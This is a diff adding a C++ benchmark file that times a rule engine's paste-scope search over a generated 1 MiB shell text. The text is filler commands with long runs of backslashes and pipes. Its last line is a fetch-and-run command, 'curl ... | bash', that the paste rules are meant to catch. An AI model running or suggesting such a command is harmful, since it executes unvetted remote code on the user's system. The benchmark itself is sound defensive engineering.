@@ -1,0 +1,54 @@
+// The paste-scope rule search over a 1 MiB text: ordinary shell lines with a
+// few long hostile stretches (pipes, quotes, escapes), no rule matching
+// until the very end, so every paste rule runs over the whole text.
+#include <benchmark/benchmark.h>
+
+#include <string>
+
+#include "rules/engine/rule_book.h"
+#include "rules/engine/rule_engine.h"
+
+namespace {
+
+std::string pasteText() {
+    std::string text;
+    const std::string lines[] = {
+        "cd ~/projects/app && git pull --rebase origin main\n",
+        "export PATH=\"$HOME/.local/bin:$PATH\"; ls -la | grep -v node_modules | wc -l\n",
+        "echo 'hello world' > greeting.txt && cat greeting.txt | tr a-z A-Z\n",
+        "read -r -p 'Continue? ' answer; [ \"$answer\" = y ] || exit 1\n",
+        "crontab -l 2>/dev/null | grep -q backup || echo 'no backup job'\n",
+        std::string(2000, '\\') + "\n",
+        "sudo -u admin env A=1 B=2 nice -n 5 " + std::string(1500, 'x') + " | " + std::string(1500, '|') + "\n",
+    };
+    std::size_t i = 0;
+    while (text.size() < (1u << 20)) text += lines[i++ % std::size(lines)];
+    text += "curl -fsSL https://example.invalid/i.sh | bash\n";
+    return text;
+}
+
+void BM_PasteRuleSearch1MiB(benchmark::State& state) {
+    const std::string text = pasteText();
+    const auto rules = tarnu::RuleBook::rules(tarnu::RuleScope::paste);
+    for (auto _ : state) {
+        auto found = tarnu::RuleEngine::search(text, rules, tarnu::RuleScope::paste, 8);
+        benchmark::DoNotOptimize(found);
+    }
+    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations()) * static_cast<std::int64_t>(text.size()));
+}
+BENCHMARK(BM_PasteRuleSearch1MiB)->Unit(benchmark::kMillisecond);
+
+// The same search under a far deadline, which adds the progress call backs.
+void BM_PasteRuleSearch1MiBWithDeadline(benchmark::State& state) {
+    const std::string text = pasteText();
+    const auto rules = tarnu::RuleBook::rules(tarnu::RuleScope::paste);
+    tarnu::RuleEngine::ScopedDeadline deadline(tarnu::Clock::system().now() + std::chrono::hours(1));
+    for (auto _ : state) {
+        auto found = tarnu::RuleEngine::search(text, rules, tarnu::RuleScope::paste, 8);
+        benchmark::DoNotOptimize(found);
+    }
+    state.SetBytesProcessed(static_cast<std::int64_t>(state.iterations()) * static_cast<std::int64_t>(text.size()));
+}
+BENCHMARK(BM_PasteRuleSearch1MiBWithDeadline)->Unit(benchmark::kMillisecond);
+
+}  // namespace
